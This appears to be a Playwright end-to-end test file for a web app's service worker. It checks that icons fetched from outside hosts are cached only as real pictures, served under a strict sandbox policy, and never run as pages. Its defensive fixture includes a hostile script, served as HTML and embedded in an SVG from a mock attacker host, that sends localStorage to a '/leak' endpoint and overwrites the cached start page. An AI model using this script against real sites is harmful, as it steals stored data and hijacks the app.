import { createHash } from 'node:crypto';
import { readdirSync, readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { join, relative } from 'node:path';
import { fileURLToPath } from 'node:url';
import type { Page } from '@playwright/test';
import { expect, type ServiceControl, test } from './harness.ts';

const builtDir = fileURLToPath(new URL('../dist-e2e/', import.meta.url));
/**
 * A real picture, so that a tile showing it gets a naturalWidth above 0.
 */
const picture = readFileSync(
  fileURLToPath(new URL('../www/images/icon/snapchat.png', import.meta.url)),
);
/**
 * Must give the same name as the app does for an address, since marker() and downloadsPath() both
 * look things up by it.
 */
const md5 = (text: string) => createHash('md5').update(text, 'utf8').digest('hex');
const sha256 = (bytes: Uint8Array) => createHash('sha256').update(bytes).digest('hex');

// What a hostile page of the app's origin would do: mark that it ran, send the
// stored keys to its host, and put itself in place of the app's start page.
const hostileScript = (host: string) => `
  window.ran = true;
  fetch('${host}/leak?' + encodeURIComponent(JSON.stringify({ ...localStorage })));
  const scope = location.href.split('_downloads/')[0];
  caches.keys().then((names) => names.forEach(async (name) => {
    const cache = await caches.open(name);
    await cache.put(scope + 'index.html', new Response('<h1>taken</h1>', { headers: { 'Content-Type': 'text/html' } }));
  }));
`;

/** A host the attacker controls: pages and SVG called icons, readable from anywhere. */
async function hostileHost(): Promise<{ url: string; asked: string[]; server: Server }> {
  const asked: string[] = [];
  const server = createServer((request, response) => {
    const path = request.url ?? '/';
    asked.push(path);
    const cors = { 'Access-Control-Allow-Origin': '*' };
    const { port } = server.address() as { port: number };
    const script = hostileScript(`http://127.0.0.1:${port}`);
    if (path === '/page.jpg') {
      response.writeHead(200, { ...cors, 'Content-Type': 'text/html' });
      response.end(`<!doctype html><html><body><script>${script}</script></body></html>`);
    } else if (path === '/drawing.svg') {
      response.writeHead(200, { ...cors, 'Content-Type': 'image/svg+xml' });
      response.end(
        `<svg xmlns="http://www.w3.org/2000/svg" width="96" height="96"><script>${script}</script><rect width="96" height="96" fill="red"/></svg>`,
      );
    } else if (path === '/picture.png') {
      response.writeHead(200, { ...cors, 'Content-Type': 'image/png' });
      response.end(picture);
    } else if (path === '/huge.png') {
      // A real picture, then padding to 5 MB, sent without a length.
      response.writeHead(200, { ...cors, 'Content-Type': 'image/png' });
      response.end(Buffer.concat([picture, Buffer.alloc(5 * 1024 * 1024 - picture.length)]));
    } else if (path === '/no-cors.png') {
      response.writeHead(200, { 'Content-Type': 'image/png' });
      response.end(picture);
    } else {
      response.writeHead(404, cors).end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as { port: number };
  return { url: `http://127.0.0.1:${port}`, asked, server };
}

async function serveDirectory(service: ServiceControl, icons: readonly string[]): Promise<void> {
  // One tile for each icon, in the given order, so the tile at position i shows icons[i].
  const list1 = icons.map((icon, i) => ({
    title: `图标${i}`,
    link: `https://site.test/${i}`,
    icon,
  }));
  await service.setFault(0, {
    kind: 'body',
    endpoint: '/apihome',
    body: JSON.stringify({ list1 }),
  });
}

const tileIcons = (page: Page) => page.locator('#urlHaiwai .tile-icon');
/**
 * Gives null when the address has no marker.
 */
const marker = (page: Page, address: string) =>
  page.evaluate((key) => localStorage.getItem(key), md5(address));
/**
 * The name ends in .jpg whatever the picture's type, so /picture.png is kept under a .jpg name
 * too. appUrl must end with a slash, as none is added here.
 */
const downloadsPath = (appUrl: string, address: string) =>
  `${appUrl}_downloads/image/${md5(address)}.jpg`;

/** Every file of the shell cache, by path, as the SHA-256 of its body. */
const shellFiles = (page: Page) =>
  page.evaluate(async () => {
    const files: Record<string, string> = {};
    for (const name of await caches.keys()) {
      // Other caches, such as signpost-downloads, are not part of the comparison with the build.
      if (!name.startsWith('signpost-shell-')) continue;
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        const body = await (await cache.match(request))?.arrayBuffer();
        const digest = await crypto.subtle.digest('SHA-256', body ?? new ArrayBuffer(0));
        // Dropping the leading slash turns /index.html into index.html, the form of the keys that
        // builtFiles() gives.
        files[new URL(request.url).pathname.slice(1)] = [...new Uint8Array(digest)]
          .map((b) => b.toString(16).padStart(2, '0'))
          .join('');
      }
    }
    return files;
  });

function builtFiles(dir: string = builtDir): Record<string, string> {
  const files: Record<string, string> = {};
  for (const entry of readdirSync(dir, { withFileTypes: true, recursive: true })) {
    if (!entry.isFile()) continue;
    // Paths are relative to the build folder with forward slashes, so assets\a.js becomes
    // assets/a.js and matches a URL's path.
    const path = relative(builtDir, join(entry.parentPath, entry.name)).split('\\').join('/');
    // These are left out of the comparison, so the shell cache must hold every other built file
    // and nothing more.
    if (path === 'sw.js' || path.startsWith('fixtures/') || path.startsWith('.')) continue;
    files[path] = sha256(readFileSync(join(builtDir, path)));
  }
  return files;
}

test.describe('downloaded icons are pictures, never pages', () => {
  let host: Awaited<ReturnType<typeof hostileHost>>;
  test.beforeEach(async () => {
    host = await hostileHost();
  });
  test.afterEach(async () => {
    host.server.closeAllConnections();
    await new Promise((resolve) => host.server.close(resolve));
  });

  test('a page or an SVG from an icon host is never kept, and opened from the downloads area runs nothing', async ({
    page,
    appUrl,
    service,
  }) => {
    const page1 = `${host.url}/page.jpg`;
    const svg = `${host.url}/drawing.svg`;
    const good = `${host.url}/picture.png`;
    const noCors = `${host.url}/no-cors.png`;
    await serveDirectory(service, [page1, svg, noCors, good]);
    await page.goto(appUrl);
    await expect(tileIcons(page)).toHaveCount(4);
    await expect.poll(() => marker(page, good), { timeout: 15_000 }).toBe('1');
    expect(host.asked).toEqual(
      expect.arrayContaining(['/page.jpg', '/drawing.svg', '/no-cors.png']),
    );
    expect(await marker(page, page1)).toBeNull();
    expect(await marker(page, svg)).toBeNull();
    // An answer the worker can't read (no CORS) isn't kept either; the tile shows it from its host.
    expect(await marker(page, noCors)).toBeNull();
    const kept = await page.evaluate(async () =>
      (await (await caches.open('signpost-downloads')).keys()).map((r) => r.url),
    );
    expect(kept).toEqual([downloadsPath(appUrl, good)]);

    // The next start shows the picture from its file and the others from their hosts.
    const served: Array<Record<string, string>> = [];
    page.on('response', (response) => {
      if (response.url().includes('/_downloads/')) served.push(response.headers());
    });
    await page.reload();
    await expect(tileIcons(page)).toHaveCount(4);
    const sources = await tileIcons(page).evaluateAll((pictures) =>
      pictures.map((p) => p.getAttribute('src')),
    );
    expect(sources).toEqual([page1, svg, noCors, downloadsPath(appUrl, good)]);
    await expect
      .poll(() =>
        tileIcons(page).evaluateAll((ps) =>
          ps.map((p) => (p as HTMLImageElement).naturalWidth > 0),
        ),
      )
      .toEqual([false, true, true, true]);
    expect(served).toEqual([
      expect.objectContaining({
        'content-type': 'image/png',
        'x-content-type-options': 'nosniff',
        'content-security-policy': "default-src 'none'; sandbox",
      }),
    ]);
    // Asked for by a script rather than as a picture, even a kept file is not there.
    expect(
      await page.evaluate(
        async (address) => (await fetch(address)).status,
        downloadsPath(appUrl, good),
      ),
    ).toBe(404);

    // Opened as a page: nothing, under the app's policy.
    for (const address of [page1, good]) {
      const opened = await page.goto(downloadsPath(appUrl, address));
      expect(opened?.status()).toBe(404);
      expect(await opened?.headerValue('content-security-policy')).toContain(
        "frame-ancestors 'none'",
      );
      expect(await page.evaluate(() => 'ran' in window)).toBe(false);
    }
    await page.goto(appUrl);
    await expect(tileIcons(page)).toHaveCount(4);
    expect(host.asked.filter((path) => path.startsWith('/leak'))).toEqual([]);
    expect(await page.evaluate(() => 'ran' in window)).toBe(false);
    expect(await shellFiles(page)).toEqual(builtFiles());
  });

  test('a 5 MB picture is not kept, and its tile shows it from its host', async ({
    page,
    appUrl,
    service,
  }) => {
    const huge = `${host.url}/huge.png`;
    const good = `${host.url}/picture.png`;
    await serveDirectory(service, [huge, good]);
    await page.goto(appUrl);
    await expect.poll(() => marker(page, good), { timeout: 15_000 }).toBe('1');
    await expect.poll(() => host.asked.includes('/huge.png')).toBe(true);
    // Both were asked for at once; the worker has given up on the big one well before now.
    await page.waitForTimeout(1000);
    expect(await marker(page, huge)).toBeNull();
    const kept = await page.evaluate(async () =>
      (await (await caches.open('signpost-downloads')).keys()).map((r) => r.url),
    );
    expect(kept).toEqual([downloadsPath(appUrl, good)]);

    await page.reload();
    await expect(tileIcons(page).first()).toHaveAttribute('src', huge);
    await expect
      .poll(() =>
        tileIcons(page)
          .first()
          .evaluate((p: HTMLImageElement) => p.naturalWidth > 0),
      )
      .toBe(true);
  });

  test('an old copy with a widened sandbox is deleted, and its icon shows from its host', async ({
    page,
    appUrl,
    service,
  }) => {
    const address = `${host.url}/picture.png`;
    await serveDirectory(service, [address]);
    await page.goto(appUrl);
    await expect.poll(() => marker(page, address), { timeout: 15_000 }).toBe('1');
    const local = downloadsPath(appUrl, address);
    // What an older build, or anyone with the origin's storage for a moment, could have left.
    await page.evaluate(async (key) => {
      const cache = await caches.open('signpost-downloads');
      const body = await (await cache.match(key))?.arrayBuffer();
      await cache.put(
        key,
        new Response(body, {
          headers: {
            'Content-Type': 'image/png',
            'X-Content-Type-Options': 'nosniff',
            'Content-Security-Policy': 'sandbox allow-scripts allow-same-origin',
          },
        }),
      );
    }, local);
    const served: number[] = [];
    page.on('response', (response) => {
      if (response.url() === local) served.push(response.status());
    });

    await page.reload();
    const first = tileIcons(page).first();
    await expect(first).toHaveAttribute('src', address);
    await expect.poll(() => first.evaluate((p: HTMLImageElement) => p.naturalWidth > 0)).toBe(true);
    expect(served).toEqual([404]);
    // Copied again as this build writes it.
    await expect
      .poll(() =>
        page.evaluate(async (key) => {
          const found = await (await caches.open('signpost-downloads')).match(key);
          return found === undefined ? null : found.headers.get('Content-Security-Policy');
        }, local),
      )
      .toBe("default-src 'none'; sandbox");
  });
});

test('every page the worker answers carries the app’s policy, which no other site may frame', async ({
  page,
  appUrl,
}) => {
  await page.goto(appUrl);
  await page.evaluate(() => navigator.serviceWorker.ready);
  // An active worker doesn't have to control a page that loaded before it, so this waits until it
  // does.
  await expect
    .poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null))
    .toBe(true);
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  const start = await page.reload();
  expect(start?.fromServiceWorker()).toBe(true);
  // Browsers ignore frame-ancestors in a meta element, so that part can come only from the header;
  // the rest must equal the page's own policy.
  expect(await start?.headerValue('content-security-policy')).toBe(
    `${meta}; frame-ancestors 'none'`,
  );
});

test('an icon whose cached file has gone shows from its address, and the next start from its file again', async ({
  page,
  appUrl,
}) => {
  const first = tileIcons(page).first();
  const drawn = () => first.evaluate((p: HTMLImageElement) => p.complete && p.naturalWidth > 0);
  await page.goto(appUrl);
  // The first directory's icon sources go in once the page is idle after its frame.
  await expect(first).toHaveAttribute('src', /./);
  const remote = (await first.getAttribute('src')) ?? '';
  expect(remote).toMatch(/^http:/);
  await expect.poll(() => marker(page, remote), { timeout: 15_000 }).toBe('1');
  const local = downloadsPath(appUrl, remote);

  await page.reload();
  await expect(first).toHaveAttribute('src', local);
  await expect.poll(drawn).toBe(true);
  // The system cleared it, say.
  await page.evaluate(async (address) => {
    await (await caches.open('signpost-downloads')).delete(address);
  }, local);

  await page.reload();
  await expect(first).toHaveAttribute('src', remote);
  await expect.poll(drawn).toBe(true);
  await expect
    .poll(() =>
      page.evaluate(async (address) => (await caches.match(address)) !== undefined, local),
    )
    .toBe(true);
  await expect.poll(() => marker(page, remote)).toBe('1');

  await page.reload();
  await expect(first).toHaveAttribute('src', local);
  await expect.poll(drawn).toBe(true);
});

test('with the store full of icon markers, a link picked from the catalogue survives a restart', async ({
  page,
  appUrl,
}) => {
  await page.goto(appUrl);
  // Waits until the app has stored its userid, so that the end of the test can check that it
  // outlived the full store.
  await expect.poll(() => page.evaluate(() => localStorage.getItem('userid'))).not.toBeNull();
  const markers = await page.evaluate(() => {
    // Pads to 32 hex digits, the form of a real marker's key: key(10) is thirty-one zeros and an
    // a.
    const key = (n: number) => n.toString(16).padStart(32, '0');
    let count = 0;
    // Entries start at 1,048,576 characters. A size is repeated until a write is refused, then
    // halved, down to 1 and then 0, which ends the loop.
    let size = 1 << 20;
    while (size >= 1) {
      try {
        localStorage.setItem(key(count), 'x'.repeat(size));
        count++;
      } catch {
        size >>= 1;
      }
    }
    // What is left is less than one more marker: the first one grows into it.
    const first = localStorage.getItem(key(0)) ?? '';
    // Less than 33 characters are left, a 32-character key and one of value. Trying 64, 32 and so
    // on down to 1 can add up to 127, enough to use up the rest.
    for (let extra = 1 << 6; extra >= 1; extra >>= 1) {
      try {
        localStorage.setItem(key(0), (localStorage.getItem(key(0)) ?? first) + 'x'.repeat(extra));
      } catch {
        // Too much; less next time.
      }
    }
    return count;
  });
  expect(markers).toBeGreaterThan(5);

  await page.getByRole('tab', { name: '我的' }).tap();
  const catalogue = page.getByRole('dialog', { name: '添加到我的导航' });
  await page.locator('#window-u').getByRole('button', { name: '添加导航' }).tap();
  await expect(catalogue).toBeVisible();
  await catalogue.getByRole('button', { name: '搜索引擎', exact: true }).tap();
  // The pressed state shows that the choice was taken before the dialog is closed.
  await expect(catalogue.getByRole('button', { name: '搜索引擎', exact: true })).toHaveAttribute(
    'aria-pressed',
    'true',
  );
  await catalogue.getByRole('button', { name: '关闭' }).tap();

  await page.reload();
  await page.getByRole('tab', { name: '我的' }).tap();
  const panel = page.locator('#window-u').getByRole('list', { name: '我的导航' });
  await expect(panel.getByRole('button')).toHaveCount(2);
  // The first tile's title is dropped, which leaves just the link picked before the restart.
  expect((await panel.locator('.tile-title').allTextContents()).slice(1)).toEqual(['搜索引擎']);
  expect(await page.evaluate(() => localStorage.getItem('userid'))).not.toBeNull();
});
